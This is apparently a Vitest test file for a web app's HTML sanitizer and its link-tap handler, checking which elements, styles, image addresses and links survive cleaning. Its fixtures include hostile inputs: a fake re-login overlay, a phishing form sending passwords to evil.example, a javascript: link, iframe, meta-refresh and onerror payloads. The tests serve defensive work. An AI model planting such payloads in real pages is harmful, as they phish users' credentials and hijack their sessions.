/*
 * Checks which elements, styles, media addresses and links of an HTML text survive cleaning, and
 * what a tap on a surviving link does. The two halves meet in LINK_ATTRIBUTE: cleaning takes the
 * href off an anchor and notes an https address in that attribute, and the tap handler passes the
 * address on to the device module. That opener is spied on, which lets the tests see what it was
 * given.
 */
import { afterEach, describe, expect, it, vi } from 'vitest'
import { fileBaseUrl } from '@/config'
import * as device from '@/platform/device'
import { LINK_ATTRIBUTE, openSafeLink, safeStyle, sanitizeHtml } from './safe-html'

/**
 * With position:fixed and inset:0 this paragraph would lie over the whole viewport; the background
 * is the sole declaration expected to survive.
 */
const COVER = '<p style="position:fixed;inset:0;z-index:2147483647;background:#fff">系统升级，请重新登录</p>'
const PHISH_FORM = '<form action="https://evil.example/steal"><input type=password name=pw><button>登录</button></form>'

/**
 * The box is never attached to the document, and scripts set through innerHTML do not run.
 */
function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

// A spy left on openExternal could carry its recorded calls into the next test and break the check
// for no call.
afterEach(() => {
  vi.restoreAllMocks()
})

describe('sanitizeHtml', () => {
  // A null in the last column means no style attribute at all: when no declaration passes, the
  // attribute goes too. Each declaration is judged by itself and by its element, so red stays when
  // the 400px font size goes, and a width stays on a picture but not on a paragraph.
  it.each([
    ['a covering paragraph keeps its text and colour but not its place', COVER, 'p', 'background: #fff;'],
    ['a class naming one of the app\'s overlays', '<div class="van-overlay">通知</div>', 'div', null],
    ['sizes and colours of text', '<p style="color: #1d6fb8; font-size: 18px; text-align: center">标题</p>', 'p', 'color: #1d6fb8; font-size: 18px; text-align: center;'],
    ['a giant font', '<p style="font-size: 400px; color: red">大字</p>', 'p', 'color: red;'],
    ['a negative margin', '<p style="margin-top: -300px; margin-bottom: 8px">上移</p>', 'p', 'margin-bottom: 8px;'],
    ['a background picture', '<p style="background-image: url(https://evil.example/a.png)">图</p>', 'p', null],
    ['a transform and an opacity', '<p style="transform: scale(50); opacity: 0.9">放大</p>', 'p', null],
    ['a width on a paragraph', '<p style="width: 3000px">宽</p>', 'p', null],
    ['a width on a picture', '<img src="a.png" style="width: 640px">', 'img', 'width: 640px;'],
  ])('styles: %s', (_case, html, selector, style) => {
    const element = parse(sanitizeHtml(html)).querySelector(selector)
    expect(element).not.toBeNull()
    expect(element!.getAttribute('style')).toBe(style)
    expect(element!.hasAttribute('class')).toBe(false)
  })

  it.each([
    ['a script', '<script>window.hit = 1</script>', 'script'],
    ['a phishing form with its password field', PHISH_FORM, 'form, input, button'],
    ['an embedded page', '<iframe src="https://evil.example"></iframe>', 'iframe'],
    ['a style sheet', '<style>body { display: none }</style>', 'style'],
    ['a refresh to another site', '<meta http-equiv="refresh" content="0;url=https://evil.example">', 'meta'],
    ['a picture in an svg', '<svg><image href="https://evil.example/a.png" /></svg>', 'svg, image'],
    ['an object', '<object data="https://evil.example/a.swf"></object>', 'object'],
  ])('drops %s', (_case, html, selector) => {
    // The selector may be a list, and querySelector gives null only when none of its elements is
    // left, so the form row proves the field and the button gone as well.
    expect(parse(sanitizeHtml(`<p>正文</p>${html}`)).querySelector(selector)).toBeNull()
  })

  // A refused address costs the image its src, not its element. A rooted path under the pathname
  // of fileBaseUrl is completed to the full address, while '/api/wechat/user/logout' is refused.
  it.each([
    ['a stored relative path', 'education/pic.png', `${fileBaseUrl}education/pic.png`],
    ['a path of the file store on the app\'s origin', new URL(fileBaseUrl).pathname + 'sample/cover.png', `${fileBaseUrl}sample/cover.png`],
    ['an https picture', 'https://cdn.example/pic.png', 'https://cdn.example/pic.png'],
    ['a plain http picture', 'http://tracker.example/pixel.png', null],
    ['a data address', 'data:image/png;base64,iVBORw0KGgo=', null],
    ['a picture of the app\'s own pages', '/api/wechat/user/logout', null],
  ])('pictures: %s', (_case, src, kept) => {
    const image = parse(sanitizeHtml(`<img src="${src}" alt="图">`)).querySelector('img')!
    expect(image.getAttribute('src')).toBe(kept)
  })

  it.each([
    ['an https link', 'https://health.example/read', 'https://health.example/read'],
    ['a javascript: link', 'javascript:window.hit=1', null],
    ['a plain http link', 'http://health.example/read', null],
    ['a link into the app', '#/user-pages/setting/setting', null],
  ])('links: %s never navigate the app', (_case, href, external) => {
    const link = parse(sanitizeHtml(`<a href="${href}" target="_top">阅读</a>`)).querySelector('a')!
    // The href goes in each row, https or not, so the browser has nothing to follow by itself;
    // just the https address moves to LINK_ATTRIBUTE.
    expect(link.hasAttribute('href')).toBe(false)
    expect(link.hasAttribute('target')).toBe(false)
    expect(link.getAttribute(LINK_ATTRIBUTE)).toBe(external)
    expect(link.textContent).toBe('阅读')
  })

  it('keeps what a material is made of', () => {
    const html = '<h2>标题</h2><ul><li>一</li></ul><table><tbody><tr><td colspan="2">表</td></tr></tbody></table><video src="v.mp4" controls autoplay></video><audio src="a.mp3" controls></audio>'
    const box = parse(sanitizeHtml(html))
    expect(box.querySelector('h2')?.textContent).toBe('标题')
    expect(box.querySelector('li')?.textContent).toBe('一')
    expect(box.querySelector('td')?.getAttribute('colspan')).toBe('2')
    expect(box.querySelector('video')?.getAttribute('src')).toBe(`${fileBaseUrl}v.mp4`)
    expect(box.querySelector('video')?.hasAttribute('autoplay')).toBe(false)
    expect(box.querySelector('audio')?.hasAttribute('controls')).toBe(true)
  })

  it('keeps only inline text and line breaks in the text profile', () => {
    // In this profile the anchor leaves its text, the img leaves nothing and b loses its
    // attributes. The br comes back without its slash, as HTML serialisation writes it.
    expect(sanitizeHtml('<b class="van-overlay" style="position:fixed">温馨提示</b>：<br/><img src="x" onerror="hit()"><a href="https://a.example">链接</a>', 'text')).toBe(
      '<b>温馨提示</b>：<br>链接',
    )
  })

  it.each([['the empty text', ''], ['no text', undefined], ['a number', 3]])('gives the empty text for %s', (_case, html) => {
    expect(sanitizeHtml(html)).toBe('')
  })
})

describe('safeStyle', () => {
  it('drops !important and keeps the value', () => {
    expect(safeStyle('color: red !important; position: absolute')).toBe('color: red;')
  })
})

describe('openSafeLink', () => {
  it('opens the link a tap landed on outside the app and keeps the app where it is', () => {
    const open = vi.spyOn(device, 'openExternal').mockReturnValue(true)
    const box = parse(sanitizeHtml('<p><a href="https://health.example/read"><b>阅读</b></a></p>'))
    // cancelable has to be true: preventDefault has no effect on other events, and
    // defaultPrevented would stay false.
    const event = new MouseEvent('click', { bubbles: true, cancelable: true })
    // Dispatching first gives the event its target. That target is the b inside the anchor, so the
    // handler has to find the link from an inner element.
    box.querySelector('b')!.dispatchEvent(event)
    expect(openSafeLink(event)).toBe(true)
    expect(event.defaultPrevented).toBe(true)
    expect(open).toHaveBeenCalledWith('https://health.example/read')
  })

  it('leaves a tap beside the links alone', () => {
    const open = vi.spyOn(device, 'openExternal')
    const box = parse(sanitizeHtml('<p>正文</p>'))
    const event = new MouseEvent('click', { bubbles: true })
    box.querySelector('p')!.dispatchEvent(event)
    expect(openSafeLink(event)).toBe(false)
    expect(open).not.toHaveBeenCalled()
  })
})
